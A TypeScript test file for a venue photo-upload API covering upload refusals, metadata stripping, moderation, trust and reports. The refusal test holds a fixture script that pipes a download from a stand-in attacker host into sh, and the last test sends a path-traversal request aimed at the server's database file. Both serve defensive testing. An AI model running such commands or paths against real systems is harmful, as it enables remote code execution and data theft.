/*
 * Runs one set of photo tests twice over HTTP, with the files kept in a folder and then in a fake
 * S3 server. A round has its own server, a moderator (Mara), an ordinary contributor (Ana) and two
 * venues, which its tests share, so photos uploaded by one test are still there for the next.
 * Photos go in through `upload`, are decided through the moderation queue and are looked up again
 * in the venue's details, while `stored` reads the backing store directly. The refusal test has to
 * come first, since it expects that nothing has been written to the bucket yet.
 */
import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';

import sharp from 'sharp';

import { defaultSettings } from '../src/config.js';
import { photoKey } from '../src/photos/storage.js';
import { startFakeS3, type FakeS3 } from './fake-s3.js';
import { CLIENT_ID, SAO_PAULO, startTestServer, type TestServer } from './helpers.js';
import { photoWithMetadata, readMetadata, scenePhoto, SECRET, webpChunks, webpMetadata } from './photo-fixtures.js';
import { must } from '../src/must.js';

/**
 * Everything is optional so that a case can leave out exactly the part whose absence it tests;
 * `upload` adds no form field for what is left out.
 */
interface UploadOptions {
  token?: string;
  bytes?: Buffer;
  filename?: string;
  type?: string;
  subject?: string;
  alt_text?: string;
  upload_key?: string;
  /** Further files in the same form. */
  extra?: Buffer[];
}

/**
 * Serves both as the server's `trustedAfter` setting and as the number of uploads the trust test
 * makes, so the two cannot drift apart. It is small to keep that test short.
 */
const TRUSTED_AFTER = 2;

/**
 * Posts a multipart form and hands back the status with the parsed body, whatever the status is,
 * so refusals can be asserted like successes. The answer has to be JSON: `JSON.parse` throws on
 * anything else, an empty body included.
 */
async function upload(server: TestServer, venueId: string, options: UploadOptions) {
  const form = new FormData();
  // Comparing with undefined lets an empty string travel as a field of its own, which differs from
  // sending no field.
  if (options.subject !== undefined) form.append('subject', options.subject);
  if (options.alt_text !== undefined) form.append('alt_text', options.alt_text);
  if (options.upload_key !== undefined) form.append('upload_key', options.upload_key);
  // Name and type default to those of a JPEG, so a case that passes other bytes alone still claims
  // to be one. The copy gives the Blob an array holding just these bytes, even when the buffer is
  // a slice of a larger one, as in the cut JPEG case.
  if (options.bytes) form.append('photo', new Blob([new Uint8Array(options.bytes)], { type: options.type ?? 'image/jpeg' }), options.filename ?? 'photo.jpg');
  // The field name is repeated on purpose: the server then receives several files under `photo`,
  // which is what the two-files case needs.
  for (const extra of options.extra ?? []) form.append('photo', new Blob([new Uint8Array(extra)], { type: 'image/jpeg' }), 'more.jpg');
  // Content-Type is left unset because fetch derives it from the FormData together with the
  // multipart boundary. Setting it by hand would lose the boundary and the form could not be read.
  const headers: Record<string, string> = { 'X-Tavorin-App-Id': CLIENT_ID, Accept: 'application/json' };
  if (options.token) headers.Authorization = `Bearer ${options.token}`;
  const r = await fetch(`${server.url}/2/venues/${encodeURIComponent(venueId)}/photos?locale=en`, { method: 'POST', headers, body: form });
  const text = await r.text();
  return { status: r.status, body: JSON.parse(text) };
}

/**
 * Sends no token, so it sees what a signed-out visitor gets. A 404 comes back as a status instead
 * of an exception.
 */
const fetchBytes = async (url: string) => {
  const r = await fetch(url);
  return { status: r.status, type: r.headers.get('content-type'), bytes: Buffer.from(await r.arrayBuffer()) };
};

// The loop registers a complete suite for each backend. The variables are declared inside the
// callback, so the two rounds share neither server nor users.
for (const backend of ['folder', 's3'] as const) {
  describe(`photos, stored in ${backend === 'folder' ? 'a folder' : 'an S3-compatible object store'}`, () => {
    let server: TestServer;
    // Stays null in the folder round; `stored`, the bucket check and the closing hook all branch
    // on it.
    let s3: FakeS3 | null = null;
    let mara: { id: string; token: string };
    let ana: { id: string; token: string };
    let venueId: string;
    let otherVenueId: string;
    /** The stored bytes of a photo's variant, read from the store itself rather than over HTTP. */
    let stored: (photoId: string, size: number) => Promise<Buffer | null>;

    before(async () => {
      s3 = backend === 's3' ? await startFakeS3() : null;
      // The defaults are spread first so that the values below win. With `maxBytes` at 400,000 a
      // generated picture is enough to go over the limit, and in the folder round `s3 && …` passes
      // null, which selects the folder.
      const d = defaultSettings().photos;
      server = await startTestServer({
        photos: {
          ...d,
          maxBytes: 400_000,
          trustedAfter: TRUSTED_AFTER,
          s3: s3 && {
            bucket: s3.bucket,
            endpoint: s3.endpoint,
            region: 'us-east-1',
            prefix: 'venues/',
            forcePathStyle: true,
            credentials: { accessKeyId: s3.accessKeyId, secretAccessKey: s3.secretAccessKey },
          },
        },
      });
      // Looks under the same `venues/` prefix that the server was configured with, or under the
      // data directory in the folder round. A missing file gives null in both, so one assertion
      // proves deletion for either backend. In the folder round any other read error also becomes
      // null.
      stored = async (photoId, size) => {
        if (s3) return s3.objects.get(`venues/${photoKey(photoId, size)}`)?.body ?? null;
        const fs = await import('node:fs/promises');
        return fs.readFile(`${server.dataDir}/photos/${photoKey(photoId, size)}`).catch(() => null);
      };
      mara = await server.user('Mara');
      ana = await server.user('Ana');
      // Ordering by rid picks the same two venues on every run. The tests keep them apart: the
      // trust test uses the second one, because it expects a venue with no photos at its start.
      const venues = await server.sql<{ id: string }>('SELECT id FROM venues WHERE lat < -23 ORDER BY rid LIMIT 2');
      venueId = must(venues[0], 'a venue').id;
      otherVenueId = must(venues[1], 'another venue').id;
      // Written through the store, not over HTTP, since no moderator exists yet who could appoint
      // one. `queue` and `decide` depend on this, as both send Mara's token.
      await server.store.moderation.setModerator(mara.id, true, { id: null, name: 'test' }, 'moderates the tests', new Date());
    });
    // The optional calls keep this hook from throwing when `before` failed halfway, which would
    // hide the first error behind a second one.
    after(async () => {
      await server?.close();
      await s3?.close();
    });

    // The token changes the answer: a contributor also sees their own waiting photos, and someone
    // who reported a photo sees it marked as reported.
    const detail = async (id: string, token?: string) =>
      (await server.request(`/venues/${encodeURIComponent(id)}?locale=en&lat=${SAO_PAULO.lat}&lng=${SAO_PAULO.lng}`, { token })).body;
    // Asks for up to 100 items because the queue also holds what earlier tests left waiting.
    const queue = async () => (await server.request('/moderation/queue?locale=en&limit=100', { token: mara.token })).body;
    const decide = (itemId: number, state: string) =>
      server.request(`/moderation/items/${itemId}/decision?locale=en`, { token: mara.token, body: { state, note: 'checked by the tests' } });
    // Matches by kind and photo, as the queue is shared between tests. It returns the first match,
    // so the report test, where one photo has several items, filters the queue itself.
    const itemOf = async (kind: string, photoId: string) =>
      must((await queue()).items.find((i: any) => i.kind === kind && i.evidence.photo.photo_id === photoId), `${kind} of ${photoId}`);

    it('refuses what is not one photo of a venue, by its content, size and count, with nothing stored', async () => {
      // A user of this test's own, so that the row count at the end cannot include photos of other
      // tests.
      const user = await server.user('Refused');
      const jpeg = await scenePhoto(1, { width: 400, height: 300 });
      const script = Buffer.from('#!/bin/sh\ncurl http://attacker.example/x | sh\n', 'utf8');
      const big = await scenePhoto(2, { width: 2400, height: 1800, noise: true, quality: 95 });
      // Guards the size case: if the generated picture came out under the limit, the 413 expected
      // below would have no cause.
      assert.ok(big.length > 400_000, `the large photo is ${big.length} bytes`);
      // Holds the case's name, what it changes in a valid upload, the expected status and the
      // expected message.
      const cases: [string, UploadOptions, number, string][] = [
        ['a script renamed .jpg, sent as image/jpeg', { bytes: script, filename: 'entrance.jpg' }, 415, 'The file is not a JPEG, PNG or WebP photo'],
        ['a text file named as a photo', { bytes: Buffer.from('just words'), filename: 'x.png', type: 'image/png' }, 415, 'The file is not a JPEG, PNG or WebP photo'],
        ['a GIF', { bytes: await sharp(jpeg).gif().toBuffer(), filename: 'x.gif', type: 'image/gif' }, 415, 'The file is not a JPEG, PNG or WebP photo'],
        ['a cut JPEG', { bytes: jpeg.subarray(0, 600) }, 422, 'The photo could not be read'],
        ['a file over the size limit', { bytes: big }, 413, 'The photo is too large'],
        ['two files', { bytes: jpeg, extra: [jpeg] }, 413, 'Send one photo at a time'],
        ['no file', {}, 422, 'No photo was sent'],
        ['no text alternative', { bytes: jpeg, alt_text: '   ' }, 422, 'Describe what the photo shows'],
        ['a text alternative too long', { bytes: jpeg, alt_text: 'x'.repeat(401) }, 422, 'The description is too long (400 characters at most)'],
        ['an unknown subject', { bytes: jpeg, subject: 'kitchen' }, 422, 'Say what the photo shows'],
      ];
      for (const [name, options, status, message] of cases) {
        // The case's options are spread last over a valid upload, so each differs from it in what
        // it names. For 'no file' the options are empty and the missing photo is the one fault,
        // because subject and text are still sent.
        const r = await upload(server, venueId, { subject: 'entrance', alt_text: 'Step-free entrance', token: user.token, ...options });
        assert.equal(r.status, status, `${name}: ${JSON.stringify(r.body)}`);
        assert.equal(r.body.error.message, message, name);
      }
      assert.equal((await upload(server, venueId, { bytes: jpeg, subject: 'entrance', alt_text: 'x' })).status, 401, 'signed out');
      const json = await server.request(`/venues/${venueId}/photos?locale=en`, { token: user.token, body: { photo: 'x' } });
      assert.equal(json.status, 415, 'not a form');
      // Reads the table itself, so a row left behind by a refused upload would show even if no
      // list returned it.
      assert.equal((await server.sql('SELECT id FROM photos WHERE user_id = ?', user.id)).length, 0);
      if (s3) assert.equal(s3.requests.filter((r) => r.startsWith('PUT')).length, 0, 'nothing written to the bucket');
    });

    it('stores WebP variants of 1600 and 400 px, turned upright, without any EXIF, XMP or IPTC block', async () => {
      const original = await photoWithMetadata();
      // Shadows the imported `before` hook inside this test. These first assertions prove that the
      // source really carries the metadata; without them the later checks for its absence could
      // pass on a picture that never had any.
      const before = await readMetadata(original);
      assert.equal(before.gps.latitude, SECRET.latitude, 'the upload carries a GPS position');
      assert.equal(before.ifd0.Make, SECRET.maker);
      assert.match(before.iptc.Caption, /Someone Private/);
      assert.equal(before.dc.creator, SECRET.person);
      // The check reads metadata out of a WebP file: it finds it where there is some.
      const kept = await webpMetadata(await sharp(original).keepMetadata().webp().toBuffer());
      assert.ok(kept.exif && kept.xmp, 'the check sees metadata a WebP file keeps');

      // The description has doubled spaces, a line break and blanks at both ends. The expected
      // text shows them trimmed and collapsed to single spaces.
      const r = await upload(server, venueId, { token: ana.token, bytes: original, subject: 'ramp', alt_text: '  Ramp  to the side door,\nwith a rail ' });
      assert.equal(r.status, 201, JSON.stringify(r.body));
      const photo = r.body.photo;
      assert.equal(photo.alt_text, 'Ramp to the side door, with a rail');
      assert.equal(photo.subject, 'ramp');
      assert.deepEqual([photo.width, photo.height], [800, 1200], 'the orientation is applied, then dropped');
      // The characters are the base 83 alphabet that BlurHash uses, and at least 20 of them are
      // required.
      assert.match(photo.blurhash, /^[0-9A-Za-z#$%*+,\-.:;=?@[\]^_{|}~]{20,}$/);
      assert.equal(photo.licence, 'CC-BY-SA-4.0');
      // The photo is 800 by 1200, so the 1600 variant keeps its long side of 1200 because pictures
      // are not enlarged. The 400 variant is scaled down until its long side is 400.
      for (const [size, url, longSide] of [[1600, photo.url_large, 1200], [400, photo.url_small, 400]] as const) {
        const served = await fetchBytes(url);
        assert.equal(served.status, 200);
        assert.equal(served.type, 'image/webp');
        const bytes = must(await stored(photo.photo_id, size), `the stored ${size} variant`);
        assert.ok(bytes.equals(served.bytes), 'served as stored');
        const meta = await sharp(bytes).metadata();
        assert.equal(meta.format, 'webp');
        assert.equal(Math.max(meta.width ?? 0, meta.height ?? 0), longSide);
        assert.equal(meta.exif, undefined);
        assert.equal(meta.xmp, undefined);
        assert.equal(meta.iptc, undefined);
        assert.equal(meta.icc, undefined);
        assert.deepEqual(await webpMetadata(bytes), {}, `no metadata chunk in the ${size} variant`);
        // A second look at the file's structure, independent of what sharp reports: a chunk other
        // than the four that carry image data fails the test. The ids are four characters long,
        // hence the space in `VP8 `.
        assert.deepEqual(
          webpChunks(bytes).map((c) => c.id).filter((id) => !['VP8 ', 'VP8L', 'VP8X', 'ALPH'].includes(id)),
          [],
        );
        // Searches the raw bytes, which also catches text left somewhere a metadata parser does
        // not look. In latin1 one character is one byte, so the search matches the text exactly as
        // single-byte characters.
        for (const secret of [SECRET.maker, SECRET.model, SECRET.person, 'Exif\0', 'Photoshop', 'xmpmeta']) {
          assert.equal(bytes.includes(Buffer.from(secret, 'latin1')), false, `${size}: no trace of ${JSON.stringify(secret)}`);
        }
      }
      const [record] = await server.sql<{ status: string }>('SELECT status FROM photos WHERE id = ?', photo.photo_id);
      assert.equal(record?.status, 'pending', 'a new contributor waits for a moderator');
    });

    it("keeps a new contributor's photo for the queue, and publishes a trusted one's at once", async () => {
      const newcomer = await server.user('Newcomer');
      const ids: string[] = [];
      for (let i = 0; i < TRUSTED_AFTER; i += 1) {
        // The scenes are 100 and 137, different enough not to count as near-duplicates. That
        // matters because the queue is later expected to give `new_contributor` as the reason.
        const r = await upload(server, otherVenueId, { token: newcomer.token, bytes: await scenePhoto(100 + i * 37), subject: 'toilet', alt_text: `Toilet door ${i}` });
        assert.equal(r.status, 201, JSON.stringify(r.body));
        assert.equal(r.body.photo.state, 'pending');
        ids.push(r.body.photo.photo_id);
      }
      // Waiting: shown to its contributor as waiting, to nobody else.
      assert.deepEqual((await detail(otherVenueId)).photos, []);
      // Comparing whole lists checks the order too: the photos appear in the order they were
      // uploaded.
      assert.deepEqual((await detail(otherVenueId, newcomer.token)).photos.map((p: any) => [p.photo_id, p.state]), ids.map((id) => [id, 'pending']));
      const item = await itemOf('photo_upload', must(ids[0], 'the first'));
      assert.equal(item.reason, 'new_contributor');
      assert.equal(item.evidence.photo.alt_text, 'Toilet door 0');
      assert.equal(item.evidence.contributor.photos.pending, TRUSTED_AFTER);
      assert.match(item.evidence.photo.url_small, /\/media\/photos\/.+\/400\.webp$/);

      // The queue is read again for every decision, and the decisions run one after another. After
      // the second, two photos are accepted and the contributor has reached `TRUSTED_AFTER`.
      for (const id of ids) assert.equal((await decide((await itemOf('photo_upload', id)).item_id, 'accepted')).status, 200);
      const shown = (await detail(otherVenueId)).photos;
      assert.deepEqual(shown.map((p: any) => [p.photo_id, p.state, p.author_name]), ids.map((id) => [id, 'published', 'Newcomer U.']));

      const third = await upload(server, otherVenueId, { token: newcomer.token, bytes: await scenePhoto(900), subject: 'parking', alt_text: 'Two wide bays' });
      assert.equal(third.body.photo.state, 'published', `trusted after ${TRUSTED_AFTER} accepted photos`);
      assert.ok((await detail(otherVenueId)).photos.some((p: any) => p.photo_id === third.body.photo.photo_id));
      const log = (await server.request('/moderation/log?locale=en', { token: mara.token })).body.entries;
      // `changes.photo` is a pair of the state before and the state after, so index 1 is the new
      // state.
      assert.ok(log.some((e: any) => e.kind === 'photo_upload' && e.action === 'accepted' && e.changes.photo[1] === 'published'));
    });

    it('flags a near-duplicate for a moderator even from a trusted contributor, and answers a repeated upload once', async () => {
      const first = await upload(server, venueId, { token: mara.token, bytes: await scenePhoto(55), subject: 'signage', alt_text: 'Braille sign', upload_key: 'first-upload-0001' });
      assert.equal(first.status, 201);
      assert.equal(first.body.photo.state, 'published', "a moderator's photo needs nobody else");
      // Same key, same person, same picture: the answer is 200 instead of 201, with the first
      // photo's id, and the count below confirms that no second row was made.
      const again = await upload(server, venueId, { token: mara.token, bytes: await scenePhoto(55), subject: 'signage', alt_text: 'Braille sign', upload_key: 'first-upload-0001' });
      assert.equal(again.status, 200, 'the same upload sent again');
      assert.equal(again.body.photo.photo_id, first.body.photo.photo_id);
      assert.equal((await server.sql('SELECT id FROM photos WHERE upload_key = ?', 'first-upload-0001')).length, 1);

      // Smaller, brighter and compressed harder, so its bytes have nothing in common with the
      // first file while the picture is the same. It has to be recognised by its look. It is sent
      // without an upload key, so it counts as a new upload and not as a repeat.
      const recompressed = await sharp(await scenePhoto(55)).resize(1000).modulate({ brightness: 1.08 }).jpeg({ quality: 55 }).toBuffer();
      const twin = await upload(server, venueId, { token: mara.token, bytes: recompressed, subject: 'signage', alt_text: 'The same sign' });
      assert.equal(twin.status, 201);
      assert.equal(twin.body.photo.near_duplicate_of, first.body.photo.photo_id);
      // The moderator's first photo was published at once, so a pending state here shows that the
      // near-duplicate check outranks trust.
      assert.equal(twin.body.photo.state, 'pending');
      const item = await itemOf('photo_upload', twin.body.photo.photo_id);
      assert.equal(item.reason, 'near_duplicate');
      assert.equal(item.evidence.near_duplicate.photo_id, first.body.photo.photo_id);

      // The counterpart: another scene from the same person at the same venue must not be taken
      // for a duplicate.
      const different = await upload(server, venueId, { token: mara.token, bytes: await scenePhoto(56), subject: 'inside', alt_text: 'Wide aisle' });
      assert.equal(different.body.photo.near_duplicate_of, null);
      // Refused: its files go, and its address answers nothing any more.
      assert.equal((await decide(item.item_id, 'rejected')).status, 200);
      assert.equal(await stored(twin.body.photo.photo_id, 400), null);
      assert.equal((await fetchBytes(twin.body.photo.url_small)).status, 404);
    });

    it('hides a photo two independent people report until a moderator decides; an accepted report removes it', async () => {
      const r = await upload(server, venueId, { token: mara.token, bytes: await scenePhoto(300), subject: 'entrance', alt_text: 'Main door, level' });
      const photo = r.body.photo;
      // `from` sets the address the request comes from, since reports are weighed by account and
      // by address. Passing undefined as the token makes a signed-out report.
      const report = (token: string | undefined, from: string, reason = 'identifiable_person') =>
        server.request(`/photos/${photo.photo_id}/reports?locale=en`, { token, from, body: { reason } });
      const shown = async () => (await detail(venueId)).photos.some((p: any) => p.photo_id === photo.photo_id);

      assert.equal((await server.request(`/photos/${photo.photo_id}/reports?locale=en`, { body: { reason: 'ugly' } })).status, 400);
      const a = await server.user('Reporter A');
      const b = await server.user('Reporter B');
      assert.equal((await report(a.token, '127.0.0.21')).status, 201);
      // The other reason makes no difference: the account already reported this photo, so the
      // answer is 200 and no further report is added.
      assert.equal((await report(a.token, '127.0.0.21', 'spam')).status, 200, 'one report per person and photo');
      assert.equal((await report(undefined, '127.0.0.22')).status, 201);
      assert.equal((await report(undefined, '127.0.0.23')).status, 201);
      assert.equal(await shown(), true, 'one account and reports without one hide nothing');
      const mine = (await detail(venueId, a.token)).photos.find((p: any) => p.photo_id === photo.photo_id);
      assert.equal(mine.reported_by_you, true);

      assert.equal((await report(b.token, '127.0.0.24', 'wrong_place')).status, 201);
      assert.equal(await shown(), false, 'two accounts from two addresses hide it');
      const reports = (await queue()).items.filter((i: any) => i.kind === 'photo_report' && i.evidence.photo.photo_id === photo.photo_id);
      // Four are A's, the two signed-out ones and B's. A's repeat and the refused 'ugly' reason
      // left nothing in the queue.
      assert.equal(reports.length, 4);
      assert.equal(reports[0].evidence.hidden, true);

      const byB = must(reports.find((i: any) => i.reporter.user_id === b.id), 'the report of B');
      // With B's report rejected, one account's report remains, which is below the two needed to
      // hide the photo.
      assert.equal((await decide(byB.item_id, 'rejected')).status, 200);
      assert.equal(await shown(), true, 'shown again once the second report is rejected');

      const byA = must(reports.find((i: any) => i.reporter.user_id === a.id), 'the report of A');
      const accepted = await decide(byA.item_id, 'accepted');
      assert.equal(accepted.status, 200);
      assert.deepEqual(accepted.body.decision.changes, { photo: ['published', 'removed'] });
      // Of the four reports B's is already rejected and A's is the one being accepted, which
      // leaves the two signed-out ones to be settled along with it.
      assert.equal(accepted.body.duplicates.length, 2, 'the other open reports on the photo are settled with it');
      assert.equal(await shown(), false);
      assert.equal(await stored(photo.photo_id, 1600), null, 'its files are deleted');
      assert.equal((await fetchBytes(photo.url_large)).status, 404);
      assert.equal((await server.request(`/photos/${photo.photo_id}/reports?locale=en`, { body: { reason: 'spam' } })).status, 404);
    });

    it('serves only the variants of photos it holds', async () => {
      // The first asks for a photo id that was never stored. In the second the encoded slashes
      // keep the path one segment, so fetch sends it unchanged and the server has to refuse the
      // way up to its database file. The third has an unknown id and a .jpg name.
      for (const path of ['/media/photos/AAAAAAAAAAAAAAAAAAAAAA/400.webp', '/media/photos/..%2F..%2Ftavorin.sqlite/400.webp', '/media/photos/x/1600.jpg']) {
        assert.equal((await fetchBytes(`${server.url}${path}`)).status, 404, path);
      }
    });
  });
}
